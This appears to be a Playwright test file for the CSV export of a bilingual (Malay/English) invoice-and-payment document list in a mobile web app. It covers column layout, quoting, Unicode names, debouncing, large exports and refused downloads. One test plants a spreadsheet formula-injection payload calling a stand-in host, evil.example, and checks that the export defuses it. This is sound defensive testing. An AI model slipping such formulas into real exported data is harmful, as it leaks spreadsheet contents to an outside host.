/**
 * The result list's export: the CSV file the browser downloads, read back by a CSV parser and
 * compared with the list on show, with and without a filter; one file per double tap; the
 * message of a refused download; the bar in both languages and with larger text.
 */
import type { Download, Page } from '@playwright/test';
import { parse } from 'csv-parse/sync';
import { readFileSync } from 'node:fs';
import { sampleSearches, type SampleSearch } from '../server/samples';
import { settled } from './app';
import { expect, monitoringLines, test } from './fixtures';
import { expectNoSeriousViolations, largerText, shot, standStill } from './look';
import { fillSearchForm, formTexts, openSearchTab, type Language } from './searchForm';
import { answerOnItsWay, editing, fakeOperation, type Answer } from './service';

const texts = {
  ms: {
    ...formTexts.ms,
    exportName: 'Eksport senarai sebagai CSV',
    filter: 'Carian',
    failed: 'Senarai tidak dapat dieksport.',
    head: [
      'ID',
      'Nama',
      'No. Invois',
      'Tarikh Invois',
      'Tarikh Diterima',
      'Invois (RM)',
      'No. Dokumen Bayaran',
      'No. Rujukan Bayaran',
      'Tarikh Bayaran',
      'Bayaran (RM)',
      'Kaedah Bayaran',
      'Nama Bank',
      'Status Bayaran Terkini',
    ],
  },
  en: {
    ...formTexts.en,
    exportName: 'Export the list as CSV',
    filter: 'Search',
    failed: 'The list could not be exported.',
    head: [
      'ID',
      'Name',
      'Invoice No.',
      'Invoice Date',
      'Received Date',
      'Invoice (RM)',
      'Document Payment No.',
      'Payment Ref. No.',
      'Payment Date',
      'Payment (RM)',
      'Payment Method',
      'Bank Name',
      'Latest Payment Status',
    ],
  },
} as const;

/** Where each of the card's six values stands in a row of the file. */
const cardColumns = [1, 2, 5, 12, 8, 9];
/** The file's other columns and the record's fields they hold, as the service sent them. */
const detailColumns = {
  0: 'vendorIdCode',
  3: 'invoiceDate',
  4: 'invoiceRecvDate',
  6: 'paymentIdBrontel',
  7: 'paymentRefNo',
  10: 'paymentMethod',
  11: 'bankName',
} as const;

const exportButton = (page: Page, language: Language) =>
  page.getByRole('button', { name: texts[language].exportName, exact: true });
const cards = (page: Page) => page.getByRole('listitem');
const total = (page: Page, language: Language) =>
  page.getByText(new RegExp(`^${texts[language].total} : \\d+$`));

/** Searches for the sample and answers the service's records, once the list is on show. */
async function listFor(page: Page, language: Language, sample: SampleSearch): Promise<Answer['detail']> {
  await openSearchTab(page, language);
  await fillSearchForm(page, language, sample);
  const { answer } = await answerOnItsWay(page, 'DocSearch');
  await page.getByRole('button', { name: texts[language].search, exact: true }).click();
  const records = (await answer).detail;
  await expect(total(page, language)).toBeVisible();
  await settled(page);
  return records;
}

/** The six values of each card drawn, as the page holds them. */
const cardValues = (page: Page): Promise<string[][]> =>
  cards(page).evaluateAll((items) =>
    items.map((item) => [...item.querySelectorAll('dd')].map((value) => value.textContent ?? '')),
  );

interface Exported {
  name: string;
  bytes: Buffer;
  rows: string[][];
}

async function read(download: Download): Promise<Exported> {
  const bytes = readFileSync(await download.path());
  return {
    name: download.suggestedFilename(),
    bytes,
    rows: parse(bytes, { bom: true }) as string[][],
  };
}

async function exportShown(page: Page, language: Language): Promise<Exported> {
  const download = page.waitForEvent('download');
  await exportButton(page, language).click();
  return read(await download);
}

/** A value in display form: blank or white space only reads "-". */
const shown = (value: unknown) => (typeof value !== 'string' || value.trim() === '' ? '-' : value);

/** The row the file should hold for a card: its six values where they stand, the rest from the record. */
function expectedRow(card: readonly string[], record: Record<string, unknown>): string[] {
  const row: string[] = [];
  cardColumns.forEach((column, index) => (row[column] = card[index] ?? ''));
  for (const [column, key] of Object.entries(detailColumns)) row[Number(column)] = shown(record[key]);
  return row;
}

/** Every record a line of quoted fields, ended by CR LF; the file opens with the byte-order mark. */
function expectPlainRfc4180(bytes: Buffer): void {
  expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  const text = bytes.subarray(3).toString('utf8');
  expect(text.endsWith('\r\n')).toBe(true);
  // Without line breaks inside values, each line is a record.
  for (const line of text.slice(0, -2).split('\r\n'))
    expect(line).toMatch(/^"(?:[^"]|"")*"(?:,"(?:[^"]|"")*")*$/);
}

test.describe('exporting the result list', () => {
  test('in Malay: the downloaded file holds the list as shown, row for row and column for column', async ({
    page,
  }) => {
    const actions = monitoringLines(page);
    const records = await listFor(page, 'ms', sampleSearches.bankAccount);
    await expect(exportButton(page, 'ms')).toBeVisible();
    await standStill(page);
    await expectNoSeriousViolations(page);
    await shot(page, 'doc-list-export-ms');

    const file = await exportShown(page, 'ms');
    // The statement's save rule, with "list" for the vendor's number: the app runs on 19/12/2026.
    expect(file.name).toMatch(/^list_19-12-2026_ \d{4}\.csv$/);
    expectPlainRfc4180(file.bytes);
    const shownCards = await cardValues(page);
    expect(shownCards).toHaveLength(sampleSearches.bankAccount.expectedCount);
    expect(file.rows).toEqual([
      texts.ms.head,
      ...shownCards.map((card, index) => expectedRow(card, records[index] ?? {})),
    ]);
    // The Malay status, as the cards show it.
    expect(file.rows.slice(1).map((row) => row[12])).toEqual(records.map((record) => record.sts_msg_my));
    expect(actions).toContain('Document List - Export List tapped');
  });

  test('in English with a filter: the filtered documents in their order, letters beyond English intact, formulas made text', async ({
    page,
  }) => {
    const name = 'Café Añjung — Kedai «Mutiara» ڤيندور';
    const hostile = '=HYPERLINK("http://evil.example/?"&A1,"Klik")';
    await fakeOperation(
      page,
      'DocSearch',
      editing((answer) => {
        const [first, second, third, fourth] = answer.detail;
        answer.detail = [
          { ...first, vendorName: name },
          second,
          { ...third, vendorName: 'CAFÉ Ñoño, "Sdn." Bhd.\nCawangan Ipoh', paymentMethod: hostile },
          fourth,
        ].filter((record) => record !== undefined);
        return answer;
      }),
    );
    const records = await listFor(page, 'en', sampleSearches.bankAccount);
    await page.getByRole('textbox', { name: texts.en.filter, exact: true }).fill('café');
    await expect(page.getByText('Total Record : 2')).toBeVisible();
    await settled(page);
    await shot(page, 'doc-list-export-filtered-en');

    const file = await exportShown(page, 'en');
    const shownCards = await cardValues(page);
    expect(shownCards.map((card) => card[0])).toEqual([name, 'CAFÉ Ñoño, "Sdn." Bhd.\nCawangan Ipoh']);
    const [first, , third] = records;
    // A cell that a spreadsheet would run reaches the file with a single quote before it.
    const thirdRow = expectedRow(shownCards[1] ?? [], third ?? {});
    thirdRow[10] = `'${hostile}`;
    expect(file.rows).toEqual([texts.en.head, expectedRow(shownCards[0] ?? [], first ?? {}), thirdRow]);
    expect(file.rows[1]?.[12]).toBe(first?.sts_msg_en);
    expect(file.bytes.includes(Buffer.from(name, 'utf8'))).toBe(true);
  });

  test('a double tap makes one file', async ({ page }) => {
    const actions = monitoringLines(page);
    await listFor(page, 'ms', sampleSearches.bankAccount);
    const downloads: Download[] = [];
    page.on('download', (download) => downloads.push(download));
    const button = exportButton(page, 'ms');
    await button.tap();
    await button.tap();
    await expect.poll(() => downloads.length).toBe(1);
    // Once the double tap is long over, a tap makes the next file.
    await page.clock.runFor(1_000);
    await button.tap();
    await expect.poll(() => downloads.length).toBe(2);
    expect(actions.filter((action) => action === 'Document List - Export List tapped')).toHaveLength(2);
    const [first, second] = await Promise.all(downloads.map(read));
    expect(second?.rows).toEqual(first?.rows);
  });

  test('5,000 documents: every one in the file, in the list order', async ({ page }) => {
    const records = await listFor(page, 'ms', sampleSearches.fiveThousandDocuments);
    const file = await exportShown(page, 'ms');
    expect(file.rows).toHaveLength(5_001);
    const [firstCard] = await cardValues(page);
    expect(file.rows[1]).toEqual(expectedRow(firstCard ?? [], records[0] ?? {}));
    expect(file.rows.slice(1).map((row) => row[2])).toEqual(records.map((record) => shown(record.invoiceNo)));
  });

  for (const language of ['ms', 'en'] as const) {
    test(`a download the browser refuses says so (${language})`, async ({ page }) => {
      await listFor(page, language, sampleSearches.bankAccount);
      await page.evaluate(() => {
        URL.createObjectURL = () => {
          throw new DOMException('Downloads are blocked', 'SecurityError');
        };
      });
      await exportButton(page, language).click();
      const message = page.locator('ion-toast');
      await expect(message).toHaveJSProperty('message', texts[language].failed);
      // The message has slid in once its box stands fully opaque.
      await page.waitForFunction(() => {
        const box = document.querySelector('ion-toast')?.shadowRoot?.querySelector('.toast-wrapper');
        return box !== null && box !== undefined && getComputedStyle(box).opacity === '1';
      });
      await standStill(page);
      await shot(page, `doc-list-export-failed-${language}`);
      await expectNoSeriousViolations(page);
    });

    test(`the bar with the export, 360 × 640 with larger text (${language})`, async ({ page }) => {
      await page.setViewportSize({ width: 360, height: 640 });
      await listFor(page, language, sampleSearches.bankAccount);
      await largerText(page);
      await standStill(page);
      await expect(exportButton(page, language)).toBeInViewport({ ratio: 1 });
      await expect(page.getByRole('button', { name: /^(Kembali|Back)$/ }).last()).toBeInViewport({
        ratio: 1,
      });
      await shot(page, `doc-list-export-large-text-${language}`);
      await expectNoSeriousViolations(page);
    });
  }

  test('no export while the list loads; it comes with the documents', async ({ page }) => {
    const held = await fakeOperation(page, 'DocSearch', { hold: true });
    await openSearchTab(page, 'en');
    await fillSearchForm(page, 'en', sampleSearches.bankAccount);
    await page.getByRole('button', { name: texts.en.search, exact: true }).click();
    await expect(page.getByRole('progressbar', { name: 'Search Result' })).toBeVisible();
    await expect(exportButton(page, 'en')).toHaveCount(0);
    held.release();
    await expect(total(page, 'en')).toBeVisible();
    await expect(exportButton(page, 'en')).toBeVisible();
  });

  test('no export when nothing was found', async ({ page }) => {
    await listFor(page, 'en', sampleSearches.noResults);
    await expect(exportButton(page, 'en')).toHaveCount(0);
  });
});
